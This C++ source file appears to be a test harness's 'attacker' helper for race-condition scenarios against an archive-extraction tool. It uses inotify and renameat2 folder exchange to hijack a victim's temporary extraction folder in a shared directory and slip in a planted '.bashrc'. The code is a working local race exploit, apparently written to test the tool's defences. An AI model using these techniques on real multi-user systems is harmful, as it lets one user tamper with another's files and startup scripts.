// The attacker of the race scenes: a second user who can write into the folder another user
// extracts into, and moves folders there while the extraction runs. It sets its scene up,
// says "ready", then acts on what inotify shows and reports each act on a line of its own
// until its standard input closes.
//
//   attacker pick FOLDER                  a top name listed before "vic" in a new folder
//   attacker swap SHARED HOME COUNT       hands its own hidden folder to the merge (scene a)
//   attacker tar SHARED HOME NAME         moves the folder the tar's files arrive in (scene b)
//   attacker cleanup SHARED HOME COUNT    moves the folder the clean-up empties (scene c)
//
// SHARED is the shared folder, HOME the attacker's home, where it moves what it takes away.
#include <cerrno>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <dirent.h>
#include <fcntl.h>
#include <poll.h>
#include <stdexcept>
#include <string>
#include <sys/inotify.h>
#include <sys/stat.h>
#include <unistd.h>
#include <vector>

namespace {

[[noreturn]] void die(const std::string& what) {
    std::fprintf(stderr, "attacker: %s: %s\n", what.c_str(), std::strerror(errno));
    std::exit(2);
}

void say(const std::string& line) {
    std::printf("%s\n", line.c_str());
    std::fflush(stdout);
}

void makeFolder(const std::string& path) {
    if (::mkdir(path.c_str(), 0777) != 0) {
        die("mkdir " + path);
    }
}

void makeFile(const std::string& path, const std::string& content) {
    const int fd = ::open(path.c_str(), O_WRONLY | O_CREAT | O_EXCL, 0666);
    if (fd < 0 || ::write(fd, content.data(), content.size()) != static_cast<ssize_t>(content.size())) {
        die("write " + path);
    }
    ::close(fd);
}

std::string numbered(int i) {
    char name[16];
    std::snprintf(name, sizeof name, "f%05d", i);
    return name;
}

// The merge and the clean-up take a folder's names in the order the file system lists them;
// the scenes need their folder listed before "vic". The order of a name pair is the same in
// every folder of one file system, so a probe folder tells it.
std::string pickName(const std::string& probe) {
    static const char* const candidates[] = {"A", "B", "C", "D", "E", "F", "G", "H", "I", "J", "K", "L", "M"};
    makeFolder(probe);
    for (const char* candidate : candidates) {
        const std::string folder = probe + "/" + candidate;
        makeFolder(folder);
        makeFolder(folder + "/" + candidate);
        makeFolder(folder + "/vic");
        DIR* listing = ::opendir(folder.c_str());
        std::string first;
        while (const dirent* entry = listing ? ::readdir(listing) : nullptr) {
            if (entry->d_name[0] != '.') {
                first = entry->d_name;
                break;
            }
        }
        if (listing) {
            ::closedir(listing);
        }
        if (first == candidate) {
            return candidate;
        }
    }
    return "A";
}

// NAME/B with count files and vic/.bashrc: what the attacker slips into the merge.
void makeTree(const std::string& top, const std::string& name, int count) {
    makeFolder(top);
    makeFolder(top + "/" + name);
    makeFolder(top + "/" + name + "/B");
    for (int i = 0; i < count; ++i) {
        makeFile(top + "/" + name + "/B/" + numbered(i), "attacker\n");
    }
    makeFolder(top + "/vic");
    makeFile(top + "/vic/.bashrc", "attacker's bashrc\n");
}

class Watcher {
public:
    Watcher() : fd_(::inotify_init1(IN_CLOEXEC)) {
        if (fd_ < 0) {
            die("inotify_init1");
        }
    }
    int add(const std::string& path, std::uint32_t mask) {
        const int wd = ::inotify_add_watch(fd_, path.c_str(), mask);
        if (wd < 0) {
            die("inotify_add_watch " + path);
        }
        return wd;
    }
    // Calls act for every event until standard input closes.
    template <typename Act>
    void run(Act act) {
        alignas(inotify_event) char buffer[64 * 1024];
        pollfd fds[2] = {{fd_, POLLIN, 0}, {STDIN_FILENO, POLLIN, 0}};
        for (;;) {
            if (::poll(fds, 2, 30'000) <= 0) {
                return;
            }
            if (fds[0].revents & POLLIN) {
                const ssize_t got = ::read(fd_, buffer, sizeof buffer);
                for (ssize_t at = 0; at < got;) {
                    const auto* event = reinterpret_cast<const inotify_event*>(buffer + at);
                    act(*event, event->len ? std::string(event->name) : std::string());
                    at += static_cast<ssize_t>(sizeof(inotify_event) + event->len);
                }
                continue;
            }
            if (fds[1].revents) {
                char ignored[64];
                if (::read(STDIN_FILENO, ignored, sizeof ignored) <= 0) {
                    return;
                }
            }
        }
    }

private:
    int fd_;
};

bool isHiddenFolderEvent(const inotify_event& event, const std::string& name) {
    return (event.mask & IN_ISDIR) && name.rfind(".arcbridge-", 0) == 0;
}

// Scenes a and c: the victim's fresh hidden folder is exchanged, in one step, for the
// attacker's own, made beforehand in the shared folder.
// Where the file system cannot exchange, the victim's folder is moved aside first.
std::string swapHiddenFolder(const std::string& shared, const std::string& name) {
    const std::string prepared = shared + "/.prepared", hidden = shared + "/" + name;
    if (::renameat2(AT_FDCWD, prepared.c_str(), AT_FDCWD, hidden.c_str(), RENAME_EXCHANGE) == 0) {
        return "swapped " + name;
    }
    if (errno == EINVAL && ::rename(hidden.c_str(), (shared + "/.taken").c_str()) == 0 &&
        ::rename(prepared.c_str(), hidden.c_str()) == 0) {
        return "swapped " + name;
    }
    return "swap failed: " + std::string(std::strerror(errno));
}

std::string moveAway(const std::string& from, const std::string& to, const std::string& label) {
    if (::rename(from.c_str(), to.c_str()) != 0) {
        return "move failed: " + std::string(std::strerror(errno));
    }
    return "moved " + label;
}

void sceneSwap(const std::string& shared, const std::string& home, int count) {
    const std::string name = pickName(home + "/probe");
    makeTree(shared + "/.prepared", name, count);
    makeFolder(shared + "/" + name);
    makeFolder(shared + "/" + name + "/B");
    Watcher watcher;
    const int top = watcher.add(shared, IN_CREATE);
    const int arrivals = watcher.add(shared + "/" + name + "/B", IN_MOVED_TO | IN_CREATE);
    say("ready");
    bool swapped = false, moved = false;
    watcher.run([&](const inotify_event& event, const std::string& entry) {
        if (event.wd == top && !swapped && isHiddenFolderEvent(event, entry)) {
            swapped = true;
            say(swapHiddenFolder(shared, entry));
        } else if (event.wd == arrivals && !moved) {
            moved = true;
            say(moveAway(shared + "/" + name + "/B", home + "/B", name + "/B"));
        }
    });
}

void sceneTar(const std::string& shared, const std::string& home, const std::string& name) {
    makeFolder(shared + "/" + name);
    makeFolder(shared + "/" + name + "/B");
    Watcher watcher;
    watcher.add(shared + "/" + name + "/B", IN_MOVED_TO | IN_CREATE);
    say("ready");
    bool moved = false;
    watcher.run([&](const inotify_event&, const std::string&) {
        if (!moved) {
            moved = true;
            say(moveAway(shared + "/" + name + "/B", home + "/B", name + "/B"));
        }
    });
}

void sceneCleanup(const std::string& shared, const std::string& home, int count) {
    const std::string name = pickName(home + "/probe");
    makeTree(shared + "/.prepared", name, count);
    // Folders at every place the attacker's files would take, so that none can move and the
    // clean-up has them all to remove.
    makeFolder(shared + "/" + name);
    makeFolder(shared + "/" + name + "/B");
    for (int i = 0; i < count; ++i) {
        makeFolder(shared + "/" + name + "/B/" + numbered(i));
    }
    makeFolder(shared + "/vic");
    makeFolder(shared + "/vic/.bashrc");
    Watcher watcher;
    const int top = watcher.add(shared, IN_CREATE);
    const int emptied = watcher.add(shared + "/.prepared/" + name + "/B", IN_DELETE);
    say("ready");
    bool moved = false;
    std::string hidden;
    watcher.run([&](const inotify_event& event, const std::string& entry) {
        if (event.wd == top && hidden.empty() && isHiddenFolderEvent(event, entry)) {
            hidden = entry;
            say(swapHiddenFolder(shared, entry));
        } else if (event.wd == emptied && !moved && !hidden.empty()) {
            moved = true;
            say(moveAway(shared + "/" + hidden + "/" + name + "/B", home + "/B", name + "/B"));
        }
    });
}

}  // namespace

int main(int argc, char** argv) {
    ::umask(0);
    const std::vector<std::string> args(argv + 1, argv + argc);
    if (args.size() == 2 && args[0] == "pick") {
        say(pickName(args[1]));
    } else if (args.size() == 4 && args[0] == "swap") {
        sceneSwap(args[1], args[2], std::atoi(args[3].c_str()));
    } else if (args.size() == 4 && args[0] == "tar") {
        sceneTar(args[1], args[2], args[3]);
    } else if (args.size() == 4 && args[0] == "cleanup") {
        sceneCleanup(args[1], args[2], std::atoi(args[3].c_str()));
    } else {
        std::fprintf(stderr, "usage: attacker pick FOLDER | swap|cleanup SHARED HOME COUNT | tar SHARED HOME NAME\n");
        return 2;
    }
    say("done");
    return 0;
}
